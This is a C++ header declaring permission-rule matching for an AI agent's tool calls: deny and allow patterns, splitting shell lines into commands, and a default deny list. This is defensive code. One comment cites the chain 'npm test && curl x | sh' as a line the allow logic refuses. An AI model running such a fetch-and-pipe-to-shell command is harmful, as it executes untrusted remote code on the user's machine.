#pragma once

#include <QString>
#include <QStringList>

#include <optional>

// A project's permission rules matched against one tool call of an agent.
// A rule is one line: blank or "#..." (never matches), "<tool>:<detail>"
// (both shell wildcard patterns), a bare tool name ("WebFetch"), or a
// command pattern matched against the commands of a Bash line ("sudo *").
namespace SafetyRules {

enum class Kind { Allow, Deny };

// The outcome of matching a project's lists, with the rule that decided.
struct Verdict
{
    Kind kind;
    QString rule;
    bool operator==(const Verdict &other) const = default;
};

// Deny semantics: true when the rule matches the call; for a shell line,
// when it matches any one of its commands.
bool matches(const QString &rule, const QString &tool, const std::optional<QString> &detail);

// Allow semantics: like matches(), but a shell line is approved only when
// every command in it matches, command substitutions and background jobs
// included, so "npm test*" never approves "npm test && curl x | sh".
bool allows(const QString &rule, const QString &tool, const std::optional<QString> &detail);

// The commands a shell line chains with "&&", "||", ";", "|" and line feeds,
// trimmed, runs of two spaces halved once, empty ones dropped. Quotes are
// not interpreted.
QStringList segments(const QString &line);

// Finer than segments(): also splits at a lone "&" and at command
// substitutions ("$(", "`", "<(", ">(", ")"), so the commands they run are
// parts of their own.
QStringList commandParts(const QString &line);

// The deny list of a project that has none of its own.
const QStringList &defaultDeny();

// Deny rules first, in order: the first that matches denies; else the first
// allow rule that approves the call allows; else nothing.
std::optional<Verdict> judge(const QStringList &denyRules, const QStringList &allowRules,
                             const QString &tool, const std::optional<QString> &detail);

} // namespace SafetyRules
